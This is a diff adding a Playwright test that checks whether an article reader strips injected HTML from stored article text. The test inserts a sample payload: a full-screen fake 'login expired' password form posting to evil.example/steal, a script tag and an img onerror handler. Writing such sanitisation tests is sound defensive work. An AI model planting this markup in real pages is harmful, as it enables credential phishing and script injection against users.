@@ -161,3 +161,24 @@ test('two messages in a row are both readable', async ({ app }) => {
   const [a, b] = await app.evaluate(() => (window as unknown as { __toasts: { at: number }[] }).__toasts.map((t) => t.at));
   expect(b - a).toBeGreaterThanOrEqual(1400);
 });
+
+test('an article shows no form, field or layer of its own, only its text', async ({ app, server }) => {
+  server.db.prepare('UPDATE articles SET brief = ? WHERE id = 2001').run(
+    '<p>正文开始</p><div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/steal">' +
+      '<p>登录已过期，请重新输入密码</p><input name="p" type="password"><button>确定</button></form></div>' +
+      '<p style="color: #c62828; position: absolute; top: 0">提示文字</p><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2">',
+  );
+  await signIn(app);
+  await app.evaluate(() => {
+    localStorage.setItem('vlorDirectedResourceId', '2001');
+    localStorage.setItem('articleTitleNum', '0');
+  });
+  await push(app, 'takeArticle');
+  const body = app.locator('.reader-text');
+  await expect(body).toContainText('正文开始');
+  await expect(body).toContainText('登录已过期');
+  await expect(body.locator('form, input, button, textarea, select')).toHaveCount(0);
+  const positions = await body.evaluate((el) => [...el.querySelectorAll('*')].map((e) => getComputedStyle(e).position));
+  expect(positions.filter((p) => p !== 'static' && p !== 'relative')).toEqual([]);
+  expect(await app.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+});
